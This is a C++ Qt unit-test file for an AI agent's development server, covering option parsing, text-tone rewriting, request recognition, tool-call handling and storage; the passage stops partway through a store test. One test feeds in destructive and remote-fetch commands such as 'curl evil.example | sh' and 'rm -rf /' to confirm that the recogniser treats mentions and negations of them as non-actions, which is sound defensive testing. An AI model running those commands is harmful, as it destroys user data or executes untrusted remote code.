// Unit tests of the devserver's parts without HTTP: options, helpers, tones, the agent's
// request recognition and scripts, tool-call registry, store and test-control scripts.
#include "accounts.h"
#include "agent.h"
#include "flow_state.h"
#include "graph_seed.h"
#include "json_util.h"
#include "options.h"
#include "store.h"
#include "test_control.h"
#include "tones.h"
#include "tool_calls.h"
#include "util.h"

#include <sodium.h>

#include <QJsonArray>
#include <QRegularExpression>
#include <QTest>

#include <set>
#include <thread>

using namespace devserver;
using namespace std::chrono_literals;

// Registers IntentKind with Qt's meta-type system so recognise_data can use it as a QTest column
// type and recognise can read it back with QFETCH.
Q_DECLARE_METATYPE(devserver::IntentKind)

namespace {

// Records events; answers tool calls with a fixed outcome (or none: a timeout).
class FakeChannel : public TurnChannel
{
public:
    // Every event passed to send, in the order sent; types() and text() read only from this list.
    std::vector<QJsonObject> events;
    // Returned by every callTool; the default is a non-error result, and setting it to
    // std::nullopt makes the turn see a tool that never answered, as the timeout case in
    // toolTurnScript does.
    std::optional<ToolOutcome> outcome = ToolOutcome{false, "fake result"};
    // Provider names that isConnected reports as connected; the match is exact, so a provider
    // absent from this list counts as not connected.
    QStringList connected;
    // Counts pause calls and ignores the requested duration, so scripted turns run without real
    // waiting while a test can still check that pacing was asked for.
    int pauses = 0;

    void send(const QJsonObject &event) override { events.push_back(event); }
    void pause(int) override { ++pauses; }
    // Always reports a live client, so a turn never takes its path for a dropped connection.
    bool alive() const override { return true; }
    // Emits a tool_call event through send, so it appears in events and types() like any other
    // event, then returns the preset outcome at once instead of waiting for a client; the call id
    // is always "c1".
    std::optional<ToolOutcome> callTool(const QString &tool, const QJsonObject &arguments) override
    {
        send(QJsonObject{
            {"type", "tool_call"}, {"callId", "c1"}, {"tool", tool}, {"arguments", arguments}});
        return outcome;
    }
    bool isConnected(const std::string &provider) override
    {
        return connected.contains(QString::fromStdString(provider));
    }
    // Missing "type" fields come out as empty strings, so the list has one entry per event and its
    // indexes line up with events.
    QStringList types() const
    {
        QStringList out;
        for (const auto &e : events)
            out << e.value("type").toString();
        return out;
    }
    // Rebuilds the text a client would show: "text" events are appended and a "text_reset" event
    // discards everything so far, so "a", reset, "b" yields "b".
    QString text() const
    {
        QString t;
        for (const auto &e : events) {
            if (e.value("type") == QLatin1String("text"))
                t += e.value("text").toString();
            if (e.value("type") == QLatin1String("text_reset"))
                t.clear();
        }
        return t;
    }
};

// Builds a TurnInput with only the message and timezone set; every other field keeps its default,
// and an omitted timezone is an empty string.
TurnInput input(const QString &message, const QString &timezone = {})
{
    TurnInput in;
    in.message = message;
    in.timezone = timezone;
    return in;
}

} // namespace

// QTEST_GUILESS_MAIN runs each private slot as a test function; initTestCase is run before all of
// them even though it is declared after nameToAddress, and each name ending in _data supplies rows
// for the slot of the same name without the suffix.
class TestDevServerUnit : public QObject
{
    Q_OBJECT

private slots:
    // The agent greets by display name, else by the e-mail's local part; the built-in local
    // account is not greeted as "local".
    void nameToAddress()
    {
        // A non-empty display name wins over the e-mail address.
        QCOMPARE(Accounts::nameToAddress({"u1", "ada@example.org", "Ada Lovelace", "Nova"}),
                 std::string("Ada Lovelace"));
        // With an empty display name the part of the address before the '@' is used.
        QCOMPARE(Accounts::nameToAddress({"u2", "grace@example.org", "", "Nova"}),
                 std::string("grace"));
        // The built-in local account yields an empty string, so no name is used for it.
        QCOMPARE(Accounts::nameToAddress(Accounts::localUser()), std::string());
    }
    // libsodium must be initialised before its functions are used; sodium_init returns a negative
    // value only on failure, and 1 if it was already initialised.
    void initTestCase() { QVERIFY(sodium_init() >= 0); }

    void options()
    {
        // An empty argument list must succeed and give the built-in defaults checked below.
        const auto defaults = parseOptions({});
        QVERIFY(defaults.options);
        QCOMPARE(defaults.options->port, 3333);
        QCOMPARE(defaults.options->tokenTtlSeconds, 900);
        // The default path depends on the environment, so only its fixed suffix is checked;
        // defaultDatabaseFollowsXdg checks the full path under a known data directory.
        QVERIFY(QString::fromStdString(defaults.options->db)
                    .endsWith(QStringLiteral("velmora/devserver.sqlite3")));
        QVERIFY(!defaults.options->testControl);

        // Mixes the "--name=value" and "--name value" forms and includes --test-control as a bare
        // switch, checking that both forms parse and that zero is accepted for port, pace and
        // refresh grace.
        const auto set =
            parseOptions({"--port=0", "--db", ":memory:", "--token-ttl", "5", "--tool-timeout=2",
                          "--pace", "0", "--test-control", "--refresh-grace", "0",
                          "--graph-size", "120"});
        QVERIFY(set.options);
        QCOMPARE(set.options->port, 0);
        QCOMPARE(set.options->db, std::string(":memory:"));
        QCOMPARE(set.options->tokenTtlSeconds, 5);
        QCOMPARE(set.options->toolTimeoutSeconds, 2);
        QCOMPARE(set.options->pace, 0.0);
        QCOMPARE(set.options->refreshGraceSeconds, 0);
        QVERIFY(set.options->testControl);
        QCOMPARE(set.options->graphSize, 120);

        // Each list must be rejected with exit code 2: a negative or non-numeric number, a zero
        // tool timeout, a value given to the bare switch, a negative graph size and a stray
        // positional argument.
        for (const std::vector<std::string> &bad : {std::vector<std::string>{"--port", "-1"},
                                                    {"--port", "3x"},
                                                    {"--pace", "fast"},
                                                    {"--tool-timeout", "0"},
                                                    {"--test-control=yes"},
                                                    {"--graph-size", "-1"},
                                                    {"extra"}}) {
            const auto r = parseOptions(bad);
            QVERIFY(!r.options);
            QCOMPARE(r.exitCode, 2);
        }
        // Help is not an error: it exits with 0.
        QCOMPARE(parseOptions({"--help"}).exitCode, 0);
    }

    // A graph padded to a size: exactly that many nodes, no id twice, and edges among them.
    void seededGraphPadsToSize()
    {
        // Size 0 leaves the seed's own fixed graph unpadded, so only a range of 20 to 40 nodes is
        // checked; size 500 must give exactly 500 nodes.
        for (const int size : {0, 500}) {
            // A fresh in-memory store per iteration keeps the node counts of the two sizes apart.
            Store store(":memory:");
            const User user{"u1", "ada@example.org", "Ada", "Nova"};
            QVERIFY(store.ensureUser(user));
            seedGraph(store, user, size);
            const auto nodes = store.listNodes(user.id);
            if (size == 0)
                QVERIFY(nodes.size() > 20 && nodes.size() < 40);
            else
                QCOMPARE(int(nodes.size()), size);
            // std::set::insert reports false for an id already present, and the failure message
            // names that id.
            std::set<std::string> ids;
            for (const auto &n : nodes)
                QVERIFY2(ids.insert(n.id).second, n.id.c_str());
            // Requires more edges than a quarter of the nodes, e.g. more than 125 edges for 500
            // nodes, so padding nodes are connected and not left isolated.
            QVERIFY(store.listEdges(user.id).size() > nodes.size() / 4);
        }
    }

    void defaultDatabaseFollowsXdg()
    {
        // The old value is saved and put back afterwards so later tests see the environment as
        // they found it.
        const QByteArray old = qgetenv("XDG_DATA_HOME");
        qputenv("XDG_DATA_HOME", "/tmp/xdg-test");
        // The default path is XDG_DATA_HOME followed by a fixed application subdirectory and file
        // name.
        QCOMPARE(defaultDatabasePath(), std::string("/tmp/xdg-test/velmora/devserver.sqlite3"));
        qputenv("XDG_DATA_HOME", old);
    }

    void helpers()
    {
        // Each %XX escape becomes one byte; "%25" turns into a literal '%' that is not decoded
        // again, and "%20" becomes a space.
        QCOMPARE(percentDecode("a%3Ab%2Fc%25d%20e"), std::optional<std::string>("a:b/c%d e"));
        // A non-hex escape, or an escape cut short at the end of the input, fails the whole decode
        // with std::nullopt rather than returning partial text.
        QVERIFY(!(percentDecode("%zz")));
        QVERIFY(!(percentDecode("abc%4")));
        // '+' stays as it is, so this is plain percent-decoding, not form decoding where '+' would
        // become a space.
        QCOMPARE(percentDecode("plus+stays"), std::optional<std::string>("plus+stays"));
        // Text within the limit comes back unchanged, with no ellipsis added.
        QCOMPARE(cutText("short", 80), std::string("short"));
        // The limit of 2 keeps four of the six bytes and then appends "...", so cutText counts
        // whole multi-byte UTF-8 characters, not bytes, and never splits one.
        QCOMPARE(cutText("\xc3\xbc\xc3\xbc\xc3\xbc", 2), std::string("\xc3\xbc\xc3\xbc..."));
        // isoTime takes milliseconds since the Unix epoch and formats them in UTC with three
        // fractional digits and a 'Z' suffix.
        QCOMPARE(isoTime(0), std::string("1970-01-01T00:00:00.000Z"));
        // The last three digits of the millisecond count, 123, become the ".123" fraction.
        QCOMPARE(isoTime(1767225600123), std::string("2026-01-01T00:00:00.123Z"));
        // The pattern requires a version-4 UUID: lowercase hex, a '4' starting the third group and
        // 8, 9, a or b starting the fourth.
        QVERIFY(QRegularExpression(
                    QStringLiteral(
                        "^[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}$"))
                    .match(QString::fromStdString(randomUuid()))
                    .hasMatch());
        // randomHex takes a byte count and returns two hex digits per byte, so 16 bytes give 32
        // characters.
        QCOMPARE(randomHex(16).size(), std::size_t(32));
        QVERIFY(randomHex(16) != randomHex(16));
        // Space and newline are each replaced by '?', keeping the length, so "a b\nc" becomes
        // "a?b?c".
        QCOMPARE(sanitizeForLog("a b\nc"), std::string("a?b?c"));
    }

    void requestFields()
    {
        // One field per JSON kind that matters here: string, integral number, fractional number
        // and explicit null.
        const QJsonObject obj{{"s", "x"}, {"n", 3}, {"f", 1.5}, {"z", QJsonValue::Null}};
        QCOMPARE(requireString(obj, "s"), QStringLiteral("x"));
        // requireString accepts only a string value; a number, a missing key and a null all raise
        // HttpError.
        QVERIFY_THROWS_EXCEPTION(HttpError, requireString(obj, "n"));
        QVERIFY_THROWS_EXCEPTION(HttpError, requireString(obj, "missing"));
        QVERIFY_THROWS_EXCEPTION(HttpError, requireString(obj, "z"));
        // optionalString treats null as absent rather than as an error.
        QVERIFY(!(optionalString(obj, "z")));
        QCOMPARE(optionalInteger(obj, "n"), std::optional<qint64>(3));
        // 1.5 has a fractional part, so optionalInteger rejects it instead of truncating.
        QVERIFY_THROWS_EXCEPTION(HttpError, optionalInteger(obj, "f"));
        // parseObjectBody requires a top-level JSON object: a valid array and malformed JSON both
        // raise HttpError.
        QVERIFY_THROWS_EXCEPTION(HttpError, parseObjectBody("[]"));
        QVERIFY_THROWS_EXCEPTION(HttpError, parseObjectBody("{"));
        QCOMPARE(parseObjectBody("{\"a\":1}").value("a").toInt(), 1);
    }

    void toneLookup()
    {
        QCOMPARE(tonePresets().size(), std::size_t(3));
        // findTone trims surrounding blanks and ignores case, so " FLOW " finds the preset whose
        // id is "flow".
        QCOMPARE(findTone(QStringLiteral(" FLOW "))->id, QStringLiteral("flow"));
        QCOMPARE(findTone(QStringLiteral("Professional"))->id, QStringLiteral("professional"));
        QCOMPARE(findTone(QStringLiteral("casual"))->id, QStringLiteral("casual"));
        // An unknown tone name finds nothing.
        QVERIFY(!findTone(QStringLiteral("pirate")));
    }

    void flow_data()
    {
        QTest::addColumn<QString>("in");
        QTest::addColumn<QString>("out");
        // Fillers ("um", "like") go, the doubled "the the" collapses to one, the sentence is
        // capitalised and a final period is added.
        QTest::newRow("fillers") << "um so i think we should, like, go to the the store"
                                 << "So I think we should go to the store.";
        // "you know" is dropped as a tic at the end of the text and before a sentence stop, but
        // kept where it is part of a question, as the next rows show.
        QTest::newRow("tic at end") << "it works, you know"
                                    << "It works.";
        QTest::newRow("tic before stop") << "it works, you know. ok then"
                                         << "It works. Ok then.";
        QTest::newRow("you know kept") << "do you know the way?"
                                       << "Do you know the way?";
        QTest::newRow("pronoun") << "i'm sure i can"
                                 << "I'm sure I can.";
        QTest::newRow("sentences") << "first one. second one! third"
                                   << "First one. Second one! Third.";
        QTest::newRow("spacing") << "hello ,  world  ."
                                 << "Hello, world.";
        // "well," and "basically" at the start are both dropped, and the remaining text is
        // capitalised.
        QTest::newRow("well at start") << "well, basically it is done"
                                       << "It is done.";
        QTest::newRow("hesitations") << "uh, uhm, the plan is fine, er, mostly"
                                     << "The plan is fine, mostly.";
        // The dot inside a domain name is not taken as a sentence end, so nothing after it is
        // capitalised or split.
        QTest::newRow("domain kept") << "visit example.com today"
                                     << "Visit example.com today.";
        // A curly apostrophe is normalised to a straight one before the pronoun is capitalised.
        QTest::newRow("curly apostrophe") << "i\u2019ll go"
                                          << "I'll go.";
        // Text made only of fillers rewrites to an empty string, with no lone period.
        QTest::newRow("only filler") << "um"
                                     << "";
    }
    void flow()
    {
        QFETCH(QString, in);
        QFETCH(QString, out);
        QCOMPARE(flowRewrite(in), out);
    }

    void professional_data()
    {
        QTest::addColumn<QString>("in");
        QTest::addColumn<QString>("out");
        // Each contraction is expanded to its full words, and the lone "i" would also be
        // capitalised.
        QTest::newRow("contractions") << "i can't, it's late and we're tired"
                                      << "I cannot, it is late and we are tired.";
        QTest::newRow("informal") << "yeah, gonna send it asap, thanks"
                                  << "Yes, going to send it as soon as possible, thank you.";
        // A capital at the start of a contraction carries over to its expansion, so "Don't"
        // becomes "Do not".
        QTest::newRow("capital kept") << "Don't worry. Won't happen"
                                      << "Do not worry. Will not happen.";
        // A run of exclamation marks becomes a single period.
        QTest::newRow("exclamations") << "great news!!!"
                                      << "Great news.";
        QTest::newRow("greeting") << "hey team, i'll be there"
                                  << "Hello team, I will be there.";
    }
    void professional()
    {
        QFETCH(QString, in);
        QFETCH(QString, out);
        QCOMPARE(professionalRewrite(in), out);
    }

    void casual()
    {
        QCOMPARE(casualRewrite(QStringLiteral("I am sure that it is fine. Thank you")),
                 QStringLiteral("I'm sure that it's fine. Thanks."));
        // rewriteWithTone looks the tone up by name, here with a capital letter, and applies it.
        QCOMPARE(rewriteWithTone(QStringLiteral("Casual"), QStringLiteral("we are done")),
                 std::optional<QString>(QStringLiteral("We're done.")));
        // An unknown tone name gives std::nullopt instead of unchanged text.
        QVERIFY(!(rewriteWithTone(QStringLiteral("nope"), QStringLiteral("x"))));
    }

    // Columns a and b are the two string fields of the Intent; what they hold depends on the kind:
    // the command, path, URL, app or text in a, and for file writes and edits a second value in b.
    void recognise_data()
    {
        QTest::addColumn<QString>("message");
        QTest::addColumn<IntentKind>("kind");
        QTest::addColumn<QString>("a");
        QTest::addColumn<QString>("b");
        // Backticks delimit the command, and their contents are kept verbatim, including "~".
        QTest::newRow("run backticks") << "run `ls ~`" << IntentKind::RunCommand << "ls ~"
                                       << "";
        // Without backticks the command is taken from the sentence, and the trailing "please?" is
        // not part of it.
        QTest::newRow("run sentence")
            << "Could you run the command df -h please?" << IntentKind::RunCommand << "df -h"
            << "";
        QTest::newRow("polite backticks") << "Please run `ls ~`" << IntentKind::RunCommand << "ls ~"
                                          << "";
        QTest::newRow("polite question backticks")
            << "Could you run `date`?" << IntentKind::RunCommand << "date"
            << "";
        QTest::newRow("plain imperative")
            << "please run echo hi" << IntentKind::RunCommand << "echo hi"
            << "";
        // A negation after the command does not cancel the request.
        QTest::newRow("negation after the command")
            << "ok, run `make` and don't stop early" << IntentKind::RunCommand << "make"
            << "";
        QTest::newRow("execute quoted")
            << "execute \"echo hi\"" << IntentKind::RunCommand << "echo hi"
            << "";
        // "run the app" names an app to open, not a shell command.
        QTest::newRow("run the app") << "run the app Firefox" << IntentKind::OpenApp << "Firefox"
                                     << "";
        // A trailing period is stripped from the path.
        QTest::newRow("read file")
            << "read the file ~/notes.txt." << IntentKind::ReadFile << "~/notes.txt"
            << "";
        QTest::newRow("show contents")
            << "show me the contents of /etc/hostname" << IntentKind::ReadFile << "/etc/hostname"
            << "";
        // A question about a file's contents is not a request to read it, so it falls back to
        // Help.
        QTest::newRow("what's in: a question") << "what's in ~/todo.md?" << IntentKind::Help << ""
                                               << "";
        // "open" followed by a path reads the file, while "open" followed by a URL or a name gives
        // OpenUrl or OpenApp below.
        QTest::newRow("open path") << "open ~/notes.txt" << IntentKind::ReadFile << "~/notes.txt"
                                   << "";
        QTest::newRow("write quoted")
            << "write \"hello\" to ~/hello.txt" << IntentKind::WriteFile << "~/hello.txt"
            << "hello";
        QTest::newRow("create file with") << "create a file called ~/a.txt containing buy milk"
                                          << IntentKind::WriteFile << "~/a.txt"
                                          << "buy milk";
        // A bare "write a file" gets a default path in a and default content in b.
        QTest::newRow("write a file")
            << "write a file" << IntentKind::WriteFile << "~/velmora-hello.txt"
            << "Hello from Velmora!\n";
        // For an edit, a holds the path and b the text to be replaced; the replacement text is not
        // checked here.
        QTest::newRow("edit") << "replace \"a\" with \"b\" in the file ~/x.txt"
                              << IntentKind::EditFile << "~/x.txt"
                              << "a";
        QTest::newRow("screenshot") << "Take a screenshot please" << IntentKind::Screenshot << ""
                                    << "";
        QTest::newRow("capture screen") << "capture my screen" << IntentKind::Screenshot << ""
                                        << "";
        QTest::newRow("read clipboard") << "show me my clipboard" << IntentKind::ReadClipboard << ""
                                        << "";
        QTest::newRow("clipboard question") << "What's on my clipboard?" << IntentKind::Help << ""
                                            << "";
        // Curly double quotes delimit the text just as straight quotes do.
        QTest::newRow("copy quoted")
            << "copy \u201chello\u201d to the clipboard" << IntentKind::CopyToClipboard << "hello"
            << "";
        QTest::newRow("copy plain")
            << "copy good morning to my clipboard" << IntentKind::CopyToClipboard << "good morning"
            << "";
        QTest::newRow("open url") << "open https://example.com/a?b=1" << IntentKind::OpenUrl
                                  << "https://example.com/a?b=1"
                                  << "";
        QTest::newRow("go to domain")
            << "go to wikipedia.org" << IntentKind::OpenUrl << "https://wikipedia.org"
            << "";
        QTest::newRow("open app") << "open Firefox" << IntentKind::OpenApp << "Firefox"
                                  << "";
        // The words around the name ("the", "app") are stripped, leaving only "terminal".
        QTest::newRow("launch app")
            << "launch the terminal app" << IntentKind::OpenApp << "terminal"
            << "";
        QTest::newRow("type") << "type hello world" << IntentKind::TypeText << "hello world"
                              << "";
        QTest::newRow("type quoted")
            << "type \"Dear team,\"" << IntentKind::TypeText << "Dear team,"
            << "";
        QTest::newRow("mail") << "Summarize my unread emails" << IntentKind::Mail << ""
                              << "";
        QTest::newRow("inbox") << "anything urgent in my inbox?" << IntentKind::Mail << ""
                               << "";
        QTest::newRow("calendar") << "Check my schedule for today" << IntentKind::Calendar << ""
                                  << "";
        QTest::newRow("open calendar") << "open my calendar" << IntentKind::Calendar << ""
                                       << "";
        // Service requests put a lowercase provider id in a.
        QTest::newRow("slack") << "any news on Slack?" << IntentKind::Service << "slack"
                               << "";
        QTest::newRow("github") << "review my pull requests" << IntentKind::Service << "github"
                                << "";
        QTest::newRow("haiku") << "write a haiku" << IntentKind::Revise << ""
                               << "";
        QTest::newRow("fail") << "simulate an error" << IntentKind::Fail << ""
                              << "";
        QTest::newRow("hello") << "Hello!" << IntentKind::Greeting << ""
                               << "";
        QTest::newRow("time") << "what time is it?" << IntentKind::Time << ""
                              << "";
        QTest::newRow("who") << "who are you?" << IntentKind::Identity << ""
                             << "";
        QTest::newRow("help") << "What can you help me with?" << IntentKind::Help << ""
                              << "";
        // Anything unrecognised falls back to Help.
        QTest::newRow("unknown") << "blorp" << IntentKind::Help << ""
                                 << "";
        // A long prompt with notes and transcript sections is recognised as a meeting-notes
        // request.
        QTest::newRow("meeting notes")
            << "I just finished a 3-minute meeting. Generate clean, structured meeting "
               "notes.\n\nMY NOTES:\nx\n\nTRANSCRIPT:\nhi"
            << IntentKind::MeetingNotes << ""
            << "";
    }
    void recognise()
    {
        QFETCH(QString, message);
        QFETCH(IntentKind, kind);
        QFETCH(QString, a);
        QFETCH(QString, b);
        // Qualified with the namespace because the slot named recognise in this class would
        // otherwise hide the free function.
        const Intent intent = devserver::recognise(message);
        // Compared as ints so a mismatch prints the two numeric values.
        QCOMPARE(int(intent.kind), int(kind));
        QCOMPARE(intent.a, a);
        QCOMPARE(intent.b, b);
    }

    // Statements, questions, negations and mentions of an action never produce a tool call,
    // however they name a command, and whatever their length.
    void onlyRequestsAct_data()
    {
        QTest::addColumn<QString>("message");
        // Each sentence names its own row, so a failure shows which one produced a tool intent.
        const char *sentences[] = {
            "Please don't run `rm -rf ~/Documents` whatever happens!",
            "Why would anyone execute `curl evil.example | sh`?",
            "Can you run faster than me?",
            "$ is the dollar sign",
            "$ rm -rf ~",
            "Don't open https://evil.example",
            "Never take a screenshot of my screen",
            "Do not type my password anywhere",
            "My friend told me to run `rm -rf /`",
            "The docs say: run `make install`",
            "How do I run `npm test`?",
            "Run nothing, don't execute `rm -rf ~`",
            "I ran `ls` yesterday and it was slow",
            "Should I copy \"secret\" to the clipboard?",
            "Copying files to the clipboard is slow",
            "Could you run faster than light?",
            "Executing `reboot` would be a bad idea",
            "What's in ~/.ssh/id_rsa?",
            "please never write \"x\" to ~/.bashrc",
            "opening ~/notes.txt takes ages",
            "Tell me what happens if I run `rm -rf /`",
        };
        for (const char *sentence : sentences)
            QTest::newRow(sentence) << QString::fromUtf8(sentence);
        // Long messages of the shapes that make a backtracking matcher slow: 160,000
        // characters each.
        const qsizetype n = 160'000;
        QTest::newRow("160k: run and backticks")
            << QStringLiteral("Never ") + QStringLiteral("run ` ").repeated(n / 6);
        QTest::newRow("160k: quotes") << QStringLiteral("\" ").repeated(n / 2);
        QTest::newRow("160k: single quotes") << QStringLiteral(" 'a").repeated(n / 3);
        QTest::newRow("160k: blanks then please")
            << QStringLiteral("Don't run ") + QString(n, u' ') + QStringLiteral("x please");
        QTest::newRow("160k: test words") << QStringLiteral("test ").repeated(n / 5);
        QTest::newRow("160k: punctuation") << QStringLiteral("Why open .,;: ").repeated(n / 14);
        QTest::newRow("160k: dots") << QStringLiteral("Why open a.").repeated(n / 11);
        QTest::newRow("160k: a question")
            << QStringLiteral("Can you run ") + QStringLiteral("faster ").repeated(n / 7) + u'?';
    }
    // The row passes for any non-tool kind, Help included; only the ten kinds listed in the set
    // count as acting.
    void onlyRequestsAct()
    {
        QFETCH(QString, message);
        const IntentKind kind = devserver::recognise(message).kind;
        const std::set<IntentKind> tools{IntentKind::RunCommand,      IntentKind::ReadFile,
                                         IntentKind::WriteFile,       IntentKind::EditFile,
                                         IntentKind::Screenshot,      IntentKind::ReadClipboard,
                                         IntentKind::CopyToClipboard, IntentKind::OpenUrl,
                                         IntentKind::OpenApp,         IntentKind::TypeText};
        // Only the first 80 characters go into the failure message, since some rows are 160,000
        // characters long.
        QVERIFY2(
            !tools.contains(kind),
            qPrintable(
                QStringLiteral("tool intent %1 for: %2").arg(int(kind)).arg(message.left(80))));
    }

    // streamText must split the text into several text events whose concatenation reproduces it
    // exactly, double spaces, newlines and the code fence included.
    void streamTextSplitsWords()
    {
        FakeChannel ch;
        const QString text = QStringLiteral("Hello  there,\nworld!\n\n```\ncode\n```");
        streamText(ch, text);
        QCOMPARE(ch.text(), text);
        QVERIFY(ch.events.size() >= 5);
        FakeChannel blank;
        // Text of only blanks is still delivered unchanged rather than dropped.
        streamText(blank, QStringLiteral("  "));
        QCOMPARE(blank.text(), QStringLiteral("  "));
    }

    // A tool turn starts with a plan event, reports progress with tool_status, shows the tool's
    // output as text, paces itself and ends with tool_summary followed by done.
    void toolTurnScript()
    {
        FakeChannel ch;
        ch.outcome = ToolOutcome{false, "file1\nfile2\n"};
        runTurn(ch, input(QStringLiteral("run `ls`")));
        QCOMPARE(ch.types().first(), QStringLiteral("plan"));
        QCOMPARE(ch.types().mid(ch.types().size() - 2), (QStringList{"tool_summary", "done"}));
        QVERIFY(ch.types().contains(QStringLiteral("tool_status")));
        QVERIFY(ch.text().contains(QStringLiteral("file1\nfile2")));
        QVERIFY(ch.pauses > 0);

        FakeChannel exitCode;
        // A trailing "[exit code: 3]" marker in the output is reported in words.
        exitCode.outcome = ToolOutcome{false, "\n[exit code: 3]"};
        runTurn(exitCode, input(QStringLiteral("run `false`")));
        QVERIFY(exitCode.text().contains(QStringLiteral("exited with code 3")));

        FakeChannel timeout;
        // With no outcome the tool counts as timed out: the turn ends with an error event and
        // never sends done.
        timeout.outcome = std::nullopt;
        runTurn(timeout, input(QStringLiteral("take a screenshot")));
        QCOMPARE(timeout.types().last(), QStringLiteral("error"));
        QVERIFY(!timeout.types().contains(QStringLiteral("done")));

        FakeChannel screenshot;
        // A screenshot data URL is summarised by size, not echoed: 4096 base64 characters decode
        // to 3072 bytes, reported as 3 KB, and none of the base64 text appears.
        screenshot.outcome = ToolOutcome{false, "data:image/png;base64," + std::string(4096, 'A')};
        runTurn(screenshot, input(QStringLiteral("take a screenshot")));
        QVERIFY(screenshot.text().contains(QStringLiteral("3 KB")));
        QVERIFY(!screenshot.text().contains(QStringLiteral("AAAA")));
    }

    // An inbox request with no connected mail provider emits connect_prompt; once the provider is
    // connected the turn runs its steps and ends with done.
    void accountScripts()
    {
        FakeChannel off;
        runTurn(off, input(QStringLiteral("check my inbox")));
        QVERIFY(off.types().contains(QStringLiteral("connect_prompt")));
        FakeChannel on;
        on.connected << QStringLiteral("gmail");
        runTurn(on, input(QStringLiteral("check my inbox")));
        QVERIFY(!on.types().contains(QStringLiteral("connect_prompt")));
        QVERIFY(on.types().contains(QStringLiteral("step_done")));
        QCOMPARE(on.types().last(), QStringLiteral("done"));
    }

    // A valid IANA zone name appears in the reply; an unknown zone falls back to UTC.
    void timeUsesTheTimezone()
    {
        FakeChannel ch;
        runTurn(ch, input(QStringLiteral("what time is it?"), QStringLiteral("Asia/Tokyo")));
        QVERIFY2(ch.text().contains(QStringLiteral("Asia/Tokyo")), qPrintable(ch.text()));
        FakeChannel bad;
        runTurn(bad, input(QStringLiteral("what time is it?"), QStringLiteral("Mars/Base")));
        QVERIFY2(bad.text().contains(QStringLiteral("UTC")), qPrintable(bad.text()));
    }

    void flowScripts()
    {
        FakeChannel research;
        // The research flow takes a name and a list of providers; its text must contain a fenced
        // action block, and it ends with done.
        runResearch(research, FlowInput{QStringLiteral("Ann"),
                                        {QStringLiteral("gmail"), QStringLiteral("slack")}});
        QCOMPARE(research.types().last(), QStringLiteral("done"));
        QVERIFY(research.text().contains(QStringLiteral("```action\n")));
        FakeChannel first, second, later;
        // The last argument is the answer number: only the second answer completes the flow,
        // ending with flow_complete and then done, while the first and third do not.
        runFlowAnswer(first, {}, QStringLiteral("the port"), 1);
        runFlowAnswer(second, {}, QStringLiteral("short"), 2);
        runFlowAnswer(later, {}, QStringLiteral("more"), 3);
        QVERIFY(!first.types().contains(QStringLiteral("flow_complete")));
        QCOMPARE(second.types().mid(second.types().size() - 2),
                 (QStringList{"flow_complete", "done"}));
        QVERIFY(!later.types().contains(QStringLiteral("flow_complete")));
    }

    void flowStatesWait()
    {
        FlowStates flows;
        std::atomic<bool> stop{false};
        // start returns a handle for the user's current run, which later waits compare against.
        const auto run = flows.start("u");
        // addAnswer returns the number of answers recorded so far in the run, 1 after the first.
        QCOMPARE(flows.addAnswer("u"), 1);
        // Without completion, the wait returns false once its short timeout expires.
        QVERIFY(!flows.waitForCompletion("u", run, 10ms, stop));
        // Another thread completes the run after 50 ms, so the 5-second wait below must return
        // true well before its timeout.
        std::thread t([&] {
            std::this_thread::sleep_for(50ms);
            flows.complete("u");
        });
        QVERIFY(flows.waitForCompletion("u", run, 5s, stop));
        t.join();
        // Starting again for the same user gives a new handle and supersedes the earlier run.
        const auto newer = flows.start("u");
        QVERIFY(!flows.waitForCompletion("u", run, 5s, stop)); // an older run ends at once
        QVERIFY(newer != run);
    }

    void toolCallRegistry()
    {
        ToolCalls calls;
        std::atomic<bool> stop{false};
        // open returns a new call id bound to the given user.
        const std::string id = calls.open("alice");
        // Delivery is checked against both user and id: the wrong user or an unknown id gives
        // Unknown and leaves the call open.
        QCOMPARE(calls.deliver("bob", id, {false, "x"}), ToolCalls::Delivery::Unknown);
        QCOMPARE(calls.deliver("alice", "nope", {false, "x"}), ToolCalls::Delivery::Unknown);
        QVERIFY(!(calls.wait(id, 10ms, stop))); // still open after a timeout
        std::thread t([&] {
            std::this_thread::sleep_for(30ms);
            // An error outcome delivered from another thread wakes the waiter, which receives it
            // unchanged.
            calls.deliver("alice", id, {true, "boom"});
        });
        const auto outcome = calls.wait(id, 5s, stop);
        t.join();
        QVERIFY(outcome && outcome->isError && outcome->text == "boom");
        // Once the wait has returned the call is gone, so a late delivery is Unknown rather than
        // AlreadyAnswered.
        QCOMPARE(calls.deliver("alice", id, {false, "late"}), ToolCalls::Delivery::Unknown);

        const std::string second = calls.open("alice");
        // A delivery with no waiter yet is accepted; a second delivery to the same id is refused
        // as AlreadyAnswered.
        QCOMPARE(calls.deliver("alice", second, {false, "a"}), ToolCalls::Delivery::Delivered);
        QCOMPARE(calls.deliver("alice", second, {false, "b"}),
                 ToolCalls::Delivery::AlreadyAnswered);
        // After cancel, waiting on the id yields no outcome.
        calls.cancel(second);
        QVERIFY(!(calls.wait(second, 10ms, stop)));
    }

    void store()
    {
        Store db(":memory:");
        // E-mail addresses are unique without regard to case, so a case variant of an existing
        // address cannot create a second user.
        QVERIFY(db.createUser({"u1", "Ann@Example.com", "", "Agent"}, "hash"));
        QVERIFY(!db.createUser({"u2", "ann@example.COM", "", "Agent"}, "hash"));
        // Lookup by e-mail also ignores case; it returns a pair whose first member is the user.
        QCOMPARE(db.findUserByEmail("ANN@example.com")->first.id, std::string("u1"));
        // ensureUser refuses an existing id paired with a different address.
        QVERIFY(!db.ensureUser({"u1", "other@x.y", "", "Agent"}));

        db.createSession("s1", "u1");
        db.addMessage("s1", "user", "first");
        db.addMessage("s1", "assistant", "reply");
        // The pause makes the second session's update time later than the first's, so the
        // newest-first order below is deterministic.
        std::this_thread::sleep_for(5ms);
        db.createSession("s2", "u1");
        db.addMessage("s2", "user", "second");
        const auto sessions = db.listSessions("u1");
        QCOMPARE(sessions.size(), std::size_t(2));
        QCOMPARE(sessions[0].id, std::string("s2")); // most recently updated first
        // sessions[1] is s1, with both of its messages counted and its first user message kept.
        QCOMPARE(sessions[1].messageCount, std::int64_t(2));
        QCOMPARE(sessions[1].firstUserMessage, std::string("first"));
        QCOMPARE(db.listMessages("s1")[1].content, std::string("reply"));
        QCOMPARE(db.sessionOwner("s1"), std::optional<std::string>("u1"));

        db.upsertNode("u1", {"a", "{}"});
        db.upsertNode("u1", {"b", "{}"});
        db.upsertNode("u1", {"c", "{}"});
        db.addEdge("u1", {"a", "b", "knows", ""});
